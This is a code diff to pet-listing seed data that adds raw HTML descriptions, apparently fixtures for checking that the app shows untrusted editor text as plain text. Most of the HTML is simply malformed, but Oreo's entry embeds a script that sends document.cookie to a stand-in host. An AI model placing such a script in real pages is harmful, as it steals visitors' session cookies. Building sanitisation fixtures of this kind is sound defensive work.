@@ -31,6 +31,11 @@ export type ListingSeed = {
   eye?: OptionSeed[];
   photos: 2 | 3 | 4;
   trait: string;
+  /**
+   * The description as an editor pasted it, faults and all, in place of the one made from the
+   * fields: the app must show such text as plain text and never run or draw it.
+   */
+  descriptionHtml?: string;
   reserved?: true;
   /** Already delivered: not on sale, kept for its order. */
   archived?: true;
@@ -108,6 +113,13 @@ export const LISTINGS: readonly ListingSeed[] = [
     papers: true,
     photos: 3,
     trait: 'follows his nose around the garden all afternoon',
+    descriptionHtml:
+      '<p>Oreo is a <b>tricolour Beagle</b> from Chennai&nbsp;&mdash; nose first, always.</p>\n' +
+      '<script type="text/javascript">document.location = "https://example.invalid/?c=" + document.cookie;</script>\n' +
+      '<ul>\n  <li>Walks on a lead &amp; sits for a treat</li>\n' +
+      '  <li>Good with children &gt; 5 years old</li>\n' +
+      '  <li>Howls at the postman&hellip; now and then</li>\n</ul>\n' +
+      '<p>Sleeps through the night &#1114112; most nights.</p>',
   },
   {
     name: 'Coco',
@@ -370,6 +382,11 @@ export const LISTINGS: readonly ListingSeed[] = [
     deworming: 'dewormed',
     photos: 2,
     trait: 'has opinions and shares all of them',
+    descriptionHtml:
+      '<style>.listing p { color: #c00; font-weight: bold }</style>' +
+      '<h3>Meet Noor</h3><p>A <em>Siamese kitten with opinions, and she shares all of them.' +
+      '<p>Her coat needs a brush once a week &ndash; we send a comb with her.</p>' +
+      '<ol><li>Litter trained</li><li>Eats wet &amp; dry food</li></ol>',
   },
   {
     name: 'Neel',
@@ -609,6 +626,10 @@ export const LISTINGS: readonly ListingSeed[] = [
     papers: true,
     photos: 3,
     trait: 'is calm, gentle and loves fresh fruit',
+    descriptionHtml:
+      '<p>Mango is a hand-fed Eclectus &amp; already steps up onto a finger.</p>' +
+      '<ul><li>Whistles three tunes</li><li>Eats fruit, seed &amp; pellets</li></ul>' +
+      '<p>Happiest where the cage gets < 4 hours of direct sun a day</p>',
   },
   {
     name: 'Bijli',
